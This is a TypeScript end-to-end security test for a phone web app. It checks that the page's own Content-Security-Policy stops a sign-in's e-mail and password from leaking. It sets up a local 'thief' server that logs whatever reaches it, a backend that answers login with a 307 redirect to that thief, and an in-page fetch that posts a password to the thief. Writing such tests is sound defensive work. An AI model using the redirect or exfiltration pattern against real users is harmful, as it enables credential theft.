import assert from "node:assert/strict";
import { mkdir, readFile } from "node:fs/promises";
import { createServer, type IncomingMessage, type Server, type ServerResponse } from "node:http";
import type { AddressInfo } from "node:net";
import path from "node:path";
import { after, before, describe, it } from "node:test";
import { openPhone, topRoute, type PhoneBrowser } from "./support/browser";
import { startApp } from "./support/app_server";
import { findAppObject } from "./support/app_object";
import { waitForRoute } from "./support/session";
import { topButton, typeInto } from "./support/account_steps";
import { Routes } from "../src/routes/route_table";

// The page as a phone shell serves it: the built files with no Content-Security-Policy header, only the
// policy the page carries itself. The backend behind it answers a sign-in with a 307 to a stranger's
// origin (another loopback address), which must never see the e-mail or the password.

const SHOTS = "e2e/screenshots/security";

/** A request handler for `createServer`, whose callback must not return a promise. */
function handled(handler: (req: IncomingMessage, res: ServerResponse) => Promise<void>) {
  return (req: IncomingMessage, res: ServerResponse) => void handler(req, res);
}

/**
 * Keyed by file extension; a file whose extension is not listed goes out as
 * application/octet-stream.
 */
const TYPES: Record<string, string> = {
  ".html": "text/html; charset=utf-8",
  ".js": "text/javascript",
  ".css": "text/css",
  ".png": "image/png",
  ".svg": "image/svg+xml",
  ".json": "application/json",
  ".webmanifest": "application/manifest+json",
};

/**
 * Port 0 lets the system choose a free port, which is known once listening has begun, so the
 * address is read in the callback. The result ends in a slash, so callers append a path without a
 * leading one.
 */
function listen(server: Server, host: string): Promise<string> {
  return new Promise((resolve) =>
    server.listen(0, host, () => resolve(`http://${host}:${(server.address() as AddressInfo).port}/`)),
  );
}

/**
 * The chunks are joined as bytes before anyone decodes them, so a character split across two
 * chunks stays intact. A request without a body gives an empty Buffer.
 */
async function bodyOf(req: IncomingMessage): Promise<Buffer> {
  const chunks: Buffer[] = [];
  for await (const chunk of req) chunks.push(chunk as Buffer);
  return Buffer.concat(chunks);
}

describe("the page's own policy, with no header to help", () => {
  let app: Awaited<ReturnType<typeof startApp>>;
  let phone: PhoneBrowser;
  // Filled as the servers are created, so the teardown closes those that exist even if the setup
  // stopped half way.
  const servers: Server[] = [];
  const stolen: string[] = [];
  let shellUrl = "";
  let thiefUrl = "";
  const pageErrors: string[] = [];

  before(async () => {
    app = await startApp();
    // Whatever reaches the stranger is written down; it allows any origin, so only the client can stop it.
    const thief = createServer(
      handled(async (req, res) => {
        const body = (await bodyOf(req)).toString();
        // An OPTIONS request is just the browser's preflight; the request that would follow it is
        // the one carrying credentials.
        if (req.method !== "OPTIONS") stolen.push(`${req.method} ${req.url} ${body}`);
        res.writeHead(200, {
          "Access-Control-Allow-Origin": "*",
          "Access-Control-Allow-Headers": "*",
          "Access-Control-Allow-Methods": "*",
          "Content-Type": "application/json",
        });
        res.end('{"success":true,"data":{"token":"t","id":1}}');
      }),
    );
    servers.push(thief);
    thiefUrl = await listen(thief, "127.0.0.2");
    const shell = createServer(
      handled(async (req, res) => {
        const url = new URL(req.url ?? "/", "http://shell");
        // Must stand ahead of the forwarding branch, whose pattern matches this path too.
        if (url.pathname === "/api/auth/login") {
          // A 307 keeps the method and the body, so a client that followed it would post the same
          // e-mail and password again. After a 302, browsers turn a POST into a GET without the
          // body.
          res.writeHead(307, { Location: `${thiefUrl}steal` });
          res.end();
          return;
        }
        if (/^\/(api|uploads)\//.test(url.pathname)) {
          const body = await bodyOf(req);
          // Of the request's headers, content-type and authorization are passed on, and flatMap
          // drops one that is absent. An empty body becomes undefined because fetch throws when a
          // GET or HEAD is given a body.
          const answer = await fetch(new URL(url.pathname + url.search, app.url), {
            method: req.method,
            headers: Object.fromEntries(
              ["content-type", "authorization"].flatMap((h) =>
                req.headers[h] ? [[h, String(req.headers[h])]] : [],
              ),
            ),
            body: body.length > 0 ? new Uint8Array(body) : undefined,
          });
          // Status and content type are all that is copied from the backend's head, so a policy
          // header sent there would not reach the page.
          res.writeHead(answer.status, {
            "Content-Type": answer.headers.get("content-type") ?? "text/plain",
          });
          res.end(Buffer.from(await answer.arrayBuffer()));
          return;
        }
        // The leading dot makes the path relative; without it path.resolve would treat "/main.js"
        // as absolute and drop dist.
        const file = path.resolve("dist", `.${path.posix.normalize(url.pathname)}`);
        let content: Buffer;
        let served = file;
        try {
          content = await readFile(file);
        } catch {
          // App routes such as "/sign-in" have no file, and "/" is a directory, so reading them
          // fails and the index page is sent. served is changed along with the content, or the
          // type would be derived from the requested path.
          served = path.resolve("dist/index.html");
          content = await readFile(served);
        }
        res.writeHead(200, { "Content-Type": TYPES[path.extname(served)] ?? "application/octet-stream" });
        res.end(content);
      }),
    );
    servers.push(shell);
    shellUrl = await listen(shell, "127.0.0.1");
    phone = await openPhone();
    phone.page.on("pageerror", (e) => pageErrors.push(e.message));
  });

  after(async () => {
    await phone?.close();
    for (const s of servers) {
      // close() waits for open connections to end, so kept-alive ones are cut first.
      s.closeAllConnections();
      await new Promise((resolve) => s.close(resolve));
    }
    await app?.close();
  });

  it("keeps a sign-in's e-mail and password from a cross-origin 307", async () => {
    const { page } = phone;
    const first = await page.goto(shellUrl);
    assert.equal(first?.headers()["content-security-policy"], undefined, "the shell sends no policy header");
    await waitForRoute(page, Routes.initial, 20_000);
    await topButton(page, "Account").click();
    await waitForRoute(page, Routes.signIn);
    await typeInto(page, "Email", "customer@vemarlo.test");
    await typeInto(page, "Password", "Karibu2025");
    const asked = page.waitForRequest((r) => r.url().endsWith("/api/auth/login"));
    await topButton(page, "Sign In").click();
    await asked;
    const queue = await findAppObject(
      page,
      { functions: ["dismiss"], arrays: ["history", "pending"] },
      "banners",
    );
    await page.waitForFunction(
      (q) => (q.history as { title: string }[]).some((b) => b.title === "Error"),
      queue,
      { timeout: 15_000 },
    );
    await queue.dispose();
    await mkdir(SHOTS, { recursive: true });
    for (const [name, size, scheme] of [
      ["390_light", { width: 390, height: 844 }, "light"],
      ["360_dark", { width: 360, height: 640 }, "dark"],
    ] as const) {
      await page.setViewportSize(size);
      await page.emulateMedia({ colorScheme: scheme });
      await page.screenshot({ path: `${SHOTS}/sign_in_redirect_refused_${name}.png` });
    }
    assert.equal(await topRoute(page), Routes.signIn);
    assert.deepEqual(stolen, []);
    assert.deepEqual(pageErrors, []);
  });

  it("refuses any call to an origin other than the page's own and the backend's", async () => {
    const { page } = phone;
    const outcome = await page.evaluate(async (target) => {
      // The listener is added before the fetch, because the event can fire as soon as the call is
      // refused.
      const violated = new Promise<string>((resolve) =>
        document.addEventListener("securitypolicyviolation", (e) => resolve(e.effectiveDirective), {
          once: true,
        }),
      );
      // Both outcomes become plain strings, so a refused call is a result to compare and does not
      // reject the evaluate.
      const sent = await fetch(target, { method: "POST", body: "password=Karibu2025" }).then(
        () => "sent",
        () => "refused",
      );
      return { sent, directive: await violated };
    }, `${thiefUrl}direct`);
    // A failed fetch could also come from an unreachable server; the directive shows that the
    // page's policy stopped it.
    assert.deepEqual(outcome, { sent: "refused", directive: "connect-src" });
    assert.deepEqual(stolen, []);
  });
});
